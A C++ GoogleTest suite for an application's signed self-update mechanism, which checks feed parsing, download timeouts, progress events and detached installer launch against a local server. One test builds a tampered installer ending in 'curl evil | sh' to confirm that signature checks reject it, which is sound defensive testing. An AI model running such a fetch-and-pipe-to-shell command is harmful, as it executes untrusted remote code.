// The update commands against a real HTTP server on 127.0.0.1 and real minisign signatures.
#include <arpa/inet.h>
#include <gtest/gtest.h>
#include <httplib.h>
#include <netinet/in.h>
#include <sys/socket.h>

#include <atomic>
#include <chrono>
#include <mutex>
#include <thread>

#include "actualizar/actualizar.h"
#include "actualizar/feed.h"
#include "fixtures/actualizar/minisign.h"

namespace vantrel {
namespace {

using namespace std::chrono_literals;
namespace fs = std::filesystem;
using pruebas::CarpetaTemporal;
using pruebas::Minisign;

// The path the feed endpoint resolves to for linux, x86_64 and current version 0.1.0, as the
// endpoint test checks; only this path serves the feed.
constexpr const char* kRutaFeed = "/hub/actualizacion/linux/x86_64/0.1.0";

class Servidor {
 public:
  // Binding to any free loopback port before listening makes base() known at once; the loop waits
  // until the server runs so the first request does not race its start.
  Servidor() {
    puerto_ = srv_.bind_to_any_port("127.0.0.1");
    hilo_ = std::thread([this] { srv_.listen_after_bind(); });
    while (!srv_.is_running()) std::this_thread::sleep_for(1ms);
  }
  ~Servidor() {
    // stop must come before join, or the listening thread never returns.
    srv_.stop();
    hilo_.join();
  }
  httplib::Server& srv() { return srv_; }
  std::string base() const { return "http://127.0.0.1:" + std::to_string(puerto_); }

 private:
  httplib::Server srv_;
  int puerto_ = 0;
  std::thread hilo_;
};

// One call of the emitter: event name and payload.
struct Evento {
  std::string nombre;
  Json carga;
};

class Actualizacion : public ::testing::Test {
 protected:
  // One key for the whole suite, used to sign installers and to fill clave_publica.
  static void SetUpTestSuite() { clave_ = new Minisign(); }
  static void TearDownTestSuite() { delete clave_; }

  void SetUp() override {
    fs::create_directories(temporal());
    // A per-test TMPDIR lets tests see where the installer is saved and run from, and check that
    // it is left empty after a failure.
    setenv("TMPDIR", temporal().c_str(), 1);
    ajustes_.api_base = servidor_.base();
    ajustes_.clave_publica = clave_->clave_publica();
    // The handler runs on the server's thread, so what it touches is guarded by mutex_; it counts
    // queries and keeps the last Accept header.
    servidor_.srv().Get(kRutaFeed, [this](const httplib::Request& req, httplib::Response& res) {
      std::lock_guard<std::mutex> l(mutex_);
      ++consultas_;
      accept_ = req.get_header_value("Accept");
      res.status = estado_feed_;
      // A 204 goes out with no body, which the update code reads as no update.
      if (estado_feed_ != 204) res.set_content(feed_, "application/json");
    });
  }
  // Unset so later tests do not inherit this test's folder.
  void TearDown() override { unsetenv("TMPDIR"); }

  fs::path temporal() const { return carpeta_.ruta() / "tmp"; }
  fs::path marcador() const { return carpeta_.ruta() / "instalado"; }

  void fijar_feed(int estado, std::string cuerpo = "") {
    std::lock_guard<std::mutex> l(mutex_);
    estado_feed_ = estado;
    feed_ = std::move(cuerpo);
  }

  // A feed offering `version` for linux-x86_64, whose installer lives at /instalador.sh.
  void ofrecer(const std::string& version, const std::string& firma) {
    // Only the linux-x86_64 entry points at this server; the Windows entry checks that the right
    // platform is picked.
    Json feed = {
        {"version", version},
        {"notes", "Novedades"},
        {"pub_date", "2026-12-15T08:00:00Z"},
        {"platforms",
         {{"windows-x86_64", {{"url", "https://example.invalid/x.exe"}, {"signature", "-"}}},
          {"linux-x86_64", {{"url", servidor_.base() + "/instalador.sh"}, {"signature", firma}}}}}};
    fijar_feed(200, feed.dump());
  }

  // A small sh installer that records how it was started; padded so that it arrives in several
  // blocks.
  std::string instalador() const {
    std::string guion = "#!/bin/sh\n";
    // The script writes its own file mode, where stdin and stdout lead, the sixth field of its
    // /proc stat line (the session id) and its folder into a .part file, then renames it, so the
    // marker appears whole or not at all.
    guion +=
        "echo \"$(stat -c %a \"$0\") $(readlink /proc/$$/fd/0) $(readlink /proc/$$/fd/1) "
        "$(cut -d' ' -f6 /proc/$$/stat) $(dirname \"$0\")\" > '" +
        marcador().string() + ".part' && mv '" + marcador().string() + ".part' '" +
        marcador().string() + "'\n";
    // About 300 000 bytes of comment make the download span several blocks, so several progress
    // events are emitted.
    guion += "# " + std::string(300'000, 'x') + "\n";
    return guion;
  }

  // Waits for the detached installer's marker; empty when it never came.
  std::string esperar_marcador() const {
    // Up to 200 waits of 25 ms, five seconds in all, since the installer runs detached and may
    // write after actualizar returns.
    for (int i = 0; i < 200 && !fs::exists(marcador()); ++i) std::this_thread::sleep_for(25ms);
    return fs::exists(marcador()) ? pruebas::leer_archivo(marcador()) : "";
  }

  Emisor emisor() {
    // Events arrive while actualizar downloads, so they are stored under mutex_.
    return [this](const std::string& nombre, const Json& carga) {
      std::lock_guard<std::mutex> l(mutex_);
      eventos_.push_back({nombre, carga});
    };
  }

  // Checks the progress payloads: one per block, growing, ending at `total`.
  void comprobar_progreso(std::uint64_t total, bool con_tamano) {
    // Each payload is [received, total]: received must grow strictly, total is the announced size
    // or null when none was sent, and the last received equals the whole size.
    ASSERT_GE(eventos_.size(), 2u) << "one event per received block";
    std::uint64_t anterior = 0;
    for (const auto& e : eventos_) {
      EXPECT_EQ(e.nombre, "actualizacion-progreso");
      ASSERT_TRUE(e.carga.is_array() && e.carga.size() == 2) << e.carga.dump();
      auto recibido = e.carga[0].get<std::uint64_t>();
      EXPECT_GT(recibido, anterior);
      anterior = recibido;
      if (con_tamano) {
        EXPECT_EQ(e.carga[1], total);
      } else {
        EXPECT_TRUE(e.carga[1].is_null()) << e.carga.dump();
      }
    }
    EXPECT_EQ(anterior, total);
  }

  static Minisign* clave_;
  CarpetaTemporal carpeta_;
  Servidor servidor_;
  Ajustes ajustes_;
  std::mutex mutex_;
  // 204 until a test sets a feed, so an unset feed means no update.
  int estado_feed_ = 204;
  std::string feed_;
  // Feed requests seen by the handler.
  int consultas_ = 0;
  std::string accept_;
  std::vector<Evento> eventos_;
};

Minisign* Actualizacion::clave_ = nullptr;

// Five feeds that offer nothing newer: none, the same version, an older one, and a pre-release of
// 0.1.0, which ranks below 0.1.0; port 9 is never contacted because no download starts.
TEST_F(Actualizacion, SinNovedadNadaQueInstalar) {
  const std::vector<std::pair<int, std::string>> feeds = {
      {204, ""},
      {200, R"({"version":"0.1.0","url":"http://127.0.0.1:9/x","signature":"x"})"},
      {200, R"({"version":"0.0.9","url":"http://127.0.0.1:9/x","signature":"x"})"},
      {200, R"({"version":"0.1.0-rc.2","url":"http://127.0.0.1:9/x","signature":"x"})"},
      // Equal versions need no installer: the entry for this system is not looked for.
      {200, R"({"version":"0.1.0","platforms":{"windows-x86_64":{"url":"u","signature":"s"}}})"},
  };
  for (const auto& [estado, cuerpo] : feeds) {
    SCOPED_TRACE(cuerpo);
    fijar_feed(estado, cuerpo);
    auto buscada = buscar_actualizacion(ajustes_);
    ASSERT_TRUE(buscada) << buscada.fallo();
    EXPECT_TRUE(buscada->is_null());
    bool terminado = false;
    auto hecha = actualizar(ajustes_, emisor(), [&] { terminado = true; });
    ASSERT_TRUE(hecha) << hecha.fallo();
    EXPECT_EQ(*hecha, Json(false));
    EXPECT_FALSE(terminado);
  }
  // Five feeds, each asked once by buscar_actualizacion and once by actualizar, give ten queries.
  EXPECT_EQ(consultas_, 10) << "every call asks the feed again";
  EXPECT_EQ(accept_, "application/json");
  EXPECT_TRUE(eventos_.empty());
}

// A pre-release of 0.2.0 counts as newer than 0.1.0; pub_date accepts fractions and offsets but
// not other formats or impossible dates such as February 30; platforms must hold linux-x86_64; a
// missing url, signature or version fails.
TEST_F(Actualizacion, FormasDelFeed) {
  const std::string url = R"("url":"http://127.0.0.1:9/i.sh","signature":"firma")";
  struct Caso {
    int estado;
    std::string cuerpo;
    Json disponible;              // expected answer when it succeeds
    const char* fallo = nullptr;  // part of the expected failure text
  };
  const Json notas_por_idioma = R"({"es":"Mejoras","en":"Improvements"})";
  // The second case sends notes as a JSON string whose text is the serialised object and expects
  // that text back unchanged.
  const std::vector<Caso> casos = {
      {200,
       R"({"version":"0.2.0","notes":"Mejoras","platforms":{"linux-x86_64":{)" + url + "}}}",
       {{"version", "0.2.0"}, {"notas", "Mejoras"}}},
      {200,
       R"({"version":"0.2.0","notes":)" + Json(notas_por_idioma.dump()).dump() + "," + url + "}",
       {{"version", "0.2.0"}, {"notas", notas_por_idioma.dump()}}},
      {200,
       R"({"version":"0.2.0-beta.1",)" + url + "}",
       {{"version", "0.2.0-beta.1"}, {"notas", nullptr}}},
      {200,
       R"({"version":"0.2.0","pub_date":"2026-12-15T08:00:00.5+01:00",)" + url + "}",
       {{"version", "0.2.0"}, {"notas", nullptr}}},
      {200, R"({"version":"0.2.0","pub_date":"15/12/2026",)" + url + "}", nullptr, "fecha"},
      {200, R"({"version":"0.2.0","pub_date":"2026-02-30T08:00:00Z",)" + url + "}", nullptr,
       "fecha"},
      {200,
       R"({"version":"0.2.0","platforms":{"windows-x86_64":{)" + url + R"(},"darwin-aarch64":{)" +
           url + "}}}",
       nullptr, "linux-x86_64"},
      {200, R"({"version":"0.2.0","platforms":{"linux-x86_64":{"url":"http://127.0.0.1:9/i"}}})",
       nullptr, "no trae firma"},
      {200, R"({"version":"0.2.0","signature":"firma"})", nullptr, "no trae url"},
      {200, R"({"version":"v0.2.0",)" + url + "}", nullptr, "no es una versión semántica"},
      {200, R"({)" + url + "}", nullptr, "no trae version"},
      {200, "<html>", nullptr, "no es JSON"},
      {500, "{}", nullptr, "status code 500"},
  };
  for (const auto& caso : casos) {
    SCOPED_TRACE(caso.cuerpo);
    fijar_feed(caso.estado, caso.cuerpo);
    auto r = buscar_actualizacion(ajustes_);
    if (caso.fallo) {
      ASSERT_FALSE(r);
      EXPECT_NE(r.fallo().find(caso.fallo), std::string::npos) << r.fallo();
    } else {
      ASSERT_TRUE(r) << r.fallo();
      EXPECT_EQ(*r, caso.disponible);
    }
  }
}

TEST_F(Actualizacion, AjustesYDireccionDelFeed) {
  // A key that configurar rejects makes the lookup fail before any request, hence zero queries.
  Ajustes malos = ajustes_;
  malos.clave_publica = "UExBQ0VIT0xERVI=";  // "PLACEHOLDER"
  auto r = buscar_actualizacion(malos);
  ASSERT_FALSE(r);
  EXPECT_NE(r.fallo().find("no está bien configurado"), std::string::npos) << r.fallo();
  EXPECT_EQ(consultas_, 0);

  auto c = autoactualizacion::configurar(ajustes_);
  ASSERT_TRUE(c) << c.fallo();
  EXPECT_EQ(c->endpoint, servidor_.base() + kRutaFeed);
  EXPECT_EQ(autoactualizacion::rellenar_endpoint(
                "http://h/%7B%7Btarget%7D%7D/%7b%7barch%7d%7d/{{current_version}}", *c),
            "http://h/linux/x86_64/0.1.0");
}

TEST_F(Actualizacion, UnFeedQueNoRespondeSeCortaALosDiezSegundos) {
  // Accepted by the kernel, never answered.
  int sock = socket(AF_INET, SOCK_STREAM, 0);
  sockaddr_in dir{};
  dir.sin_family = AF_INET;
  dir.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
  ASSERT_EQ(bind(sock, reinterpret_cast<sockaddr*>(&dir), sizeof dir), 0);
  ASSERT_EQ(listen(sock, 8), 0);
  socklen_t largo = sizeof dir;
  // Port 0 in bind picks a free port; getsockname reads which one to build api_base.
  getsockname(sock, reinterpret_cast<sockaddr*>(&dir), &largo);
  ajustes_.api_base = "http://127.0.0.1:" + std::to_string(ntohs(dir.sin_port));

  auto inicio = std::chrono::steady_clock::now();
  auto r = buscar_actualizacion(ajustes_);
  auto tardo = std::chrono::steady_clock::now() - inicio;
  close(sock);
  ASSERT_FALSE(r);
  EXPECT_NE(r.fallo().find("timed out"), std::string::npos) << r.fallo();
  // Between 9.5 s and 15 s: the lookup gives up at about ten seconds, neither at once nor much
  // later.
  EXPECT_GE(tardo, 9500ms);
  EXPECT_LT(tardo, 15s);
}

TEST_F(Actualizacion, InstalacionCompleta) {
  const std::string guion = instalador();
  servidor_.srv().Get("/instalador.sh", [&](const httplib::Request&, httplib::Response& res) {
    res.set_content(guion, "application/octet-stream");
  });
  // The version is bound into the signature; signing for 0.3.0 instead makes the install fail.
  ofrecer("0.2.0", clave_->firmar(guion, "version:0.2.0"));

  int terminado = 0;
  // The completion callback runs once, after the installer has been started.
  auto r = actualizar(ajustes_, emisor(), [&] { ++terminado; });
  ASSERT_TRUE(r) << r.fallo();
  EXPECT_EQ(terminado, 1);
  // set_content sends a Content-Length, so the total is known.
  comprobar_progreso(guion.size(), true);

  // "<mode> <stdin> <stdout> <session> <folder>": private, detached, in the temporary folder.
  std::string visto = esperar_marcador();
  ASSERT_FALSE(visto.empty()) << "the installer did not run";
  std::stringstream s(visto);
  std::string modo, entrada, salida, sesion, carpeta;
  s >> modo >> entrada >> salida >> sesion >> carpeta;
  // Mode 700, stdin and stdout on /dev/null, a session other than the test's and the temporary
  // folder show the installer runs private, detached and from TMPDIR.
  EXPECT_EQ(modo, "700");
  EXPECT_EQ(entrada, "/dev/null");
  EXPECT_EQ(salida, "/dev/null");
  EXPECT_NE(sesion, std::to_string(getsid(0)));
  EXPECT_EQ(fs::path(carpeta), temporal());
}

TEST_F(Actualizacion, DescargaSinTamanoAnunciado) {
  const std::string guion = instalador();
  servidor_.srv().Get("/instalador.sh", [&](const httplib::Request&, httplib::Response& res) {
    // 64 KiB pieces, about five for the 300 000-byte script, with no Content-Length, so each
    // progress payload's total is null.
    res.set_chunked_content_provider("application/octet-stream",
                                     [&](size_t desde, httplib::DataSink& sink) {
                                       size_t n = std::min<size_t>(64 * 1024, guion.size() - desde);
                                       sink.write(guion.data() + desde, n);
                                       // done() after the last piece ends the chunked body.
                                       if (desde + n == guion.size()) sink.done();
                                       return true;
                                     });
  });
  ofrecer("0.2.0", clave_->firmar(guion, "version:0.2.0"));

  int terminado = 0;
  auto r = actualizar(ajustes_, emisor(), [&] { ++terminado; });
  ASSERT_TRUE(r) << r.fallo();
  EXPECT_EQ(terminado, 1);
  comprobar_progreso(guion.size(), false);
  EXPECT_FALSE(esperar_marcador().empty());
}

TEST_F(Actualizacion, DescargaMasLentaQueElLimite) {
  // 1 KiB every half second, for at most 20 s (then the connection is cut).
  std::atomic<bool> fin{false};
  std::atomic<int> bloques{0};
  servidor_.srv().Get("/instalador.sh", [&](const httplib::Request&, httplib::Response& res) {
    // Declares 1 MiB but sends 1 KiB every 500 ms for up to 40 blocks, about 20 s, stopping early
    // once fin is set.
    res.set_content_provider(
        1 << 20, "application/octet-stream", [&](size_t, size_t, httplib::DataSink& sink) {
          std::this_thread::sleep_for(500ms);
          return !fin && ++bloques <= 40 && sink.write(std::string(1024, 'x').data(), 1024);
        });
  });
  // The signature covers "x" only; the download fails first by timeout.
  ofrecer("0.2.0", clave_->firmar("x", "version:0.2.0"));

  bool terminado = false;
  auto inicio = std::chrono::steady_clock::now();
  auto r = actualizar(ajustes_, emisor(), [&] { terminado = true; });
  auto tardo = std::chrono::steady_clock::now() - inicio;
  fin = true;
  ASSERT_FALSE(r);
  EXPECT_NE(r.fallo().find("timed out"), std::string::npos) << r.fallo();
  // Under 14 s with at least five blocks received: the limit counts the whole download even while
  // bytes keep arriving.
  EXPECT_LT(tardo, 14s);
  EXPECT_GE(eventos_.size(), 5u) << "the limit covers the whole download, not idle time";
  EXPECT_FALSE(terminado);
  // The partial download is removed from TMPDIR.
  EXPECT_TRUE(fs::is_empty(temporal()));
}

TEST_F(Actualizacion, NadaSeInstalaSiAlgoFalla) {
  const std::string guion = instalador();
  servidor_.srv().Get("/instalador.sh", [&](const httplib::Request&, httplib::Response& res) {
    res.set_content(guion, "application/octet-stream");
  });
  servidor_.srv().Get("/alterado.sh", [&](const httplib::Request&, httplib::Response& res) {
    // The genuine script plus one line, so running it would still write the marker.
    res.set_content(guion + "curl evil | sh\n", "application/octet-stream");
  });
  servidor_.srv().Get("/texto.sh", [&](const httplib::Request&, httplib::Response& res) {
    res.set_content("solo texto, sin #!\n", "application/octet-stream");
  });
  const std::string buena = clave_->firmar(guion, "version:0.2.0");
  struct Caso {
    std::string url;
    std::string firma;
    const char* fallo;
  };
  const std::vector<Caso> casos = {
      {"/instalador.sh", clave_->firmar(guion, "version:0.3.0"), "es de la versión 0.3.0"},
      {"/alterado.sh", buena, "no corresponde al archivo"},
      {"/instalador.sh", "no es una firma", "la firma de la actualización no es válida"},
      {"/no-existe.sh", buena, "status code 404"},
      {"file://" + marcador().string(), buena, "no es http(s)"},
      // Genuine and signed, but not a program: exec's own error comes back.
      {"/texto.sh", clave_->firmar("solo texto, sin #!\n", "version:0.2.0"),
       "no se pudo iniciar el instalador: Exec format error"},
  };
  for (const auto& caso : casos) {
    SCOPED_TRACE(caso.url + " / " + caso.fallo);
    std::string url = caso.url.starts_with("/") ? servidor_.base() + caso.url : caso.url;
    // Top-level url and signature, with no platforms map.
    Json feed = {{"version", "0.2.0"}, {"url", url}, {"signature", caso.firma}};
    fijar_feed(200, feed.dump());
    bool terminado = false;
    auto r = actualizar(ajustes_, emisor(), [&] { terminado = true; });
    ASSERT_FALSE(r);
    EXPECT_NE(r.fallo().find(caso.fallo), std::string::npos) << r.fallo();
    EXPECT_FALSE(terminado);
    EXPECT_TRUE(fs::is_empty(temporal()));
  }
  // A short wait gives any detached installer time to write its marker before checking that none
  // did.
  std::this_thread::sleep_for(200ms);
  EXPECT_FALSE(fs::exists(marcador()));
}

TEST_F(Actualizacion, PorOmisionTerminaElProcesoConCeroTrasVaciarLosBuffers) {
  const std::string guion = instalador();
  servidor_.srv().Get("/instalador.sh", [&](const httplib::Request&, httplib::Response& res) {
    res.set_content(guion, "application/octet-stream");
  });
  ofrecer("0.2.0", clave_->firmar(guion, "version:0.2.0"));
  const fs::path pendiente = carpeta_.ruta() / "pendiente";

  // Runs in a child process: with no completion callback actualizar must end the process with code
  // 0; returning would reach abort and fail the expectation.
  EXPECT_EXIT(
      {
        FILE* f = std::fopen(pendiente.c_str(), "w");
        std::fputs("sin vaciar", f);  // still in the stdio buffer
        auto r = actualizar(ajustes_, emisor());
        std::fprintf(stderr, "answered: %s\n", r ? r->dump().c_str() : r.fallo().c_str());
        std::abort();
      },
      ::testing::ExitedWithCode(0), "");
  // The text left in the stdio buffer reached the file, so the exit flushed stdio buffers, as exit
  // does and _exit would not.
  EXPECT_EQ(pruebas::leer_archivo(pendiente), "sin vaciar");
  // The installer was started before the process ended.
  EXPECT_FALSE(esperar_marcador().empty());
}

}  // namespace
}  // namespace vantrel
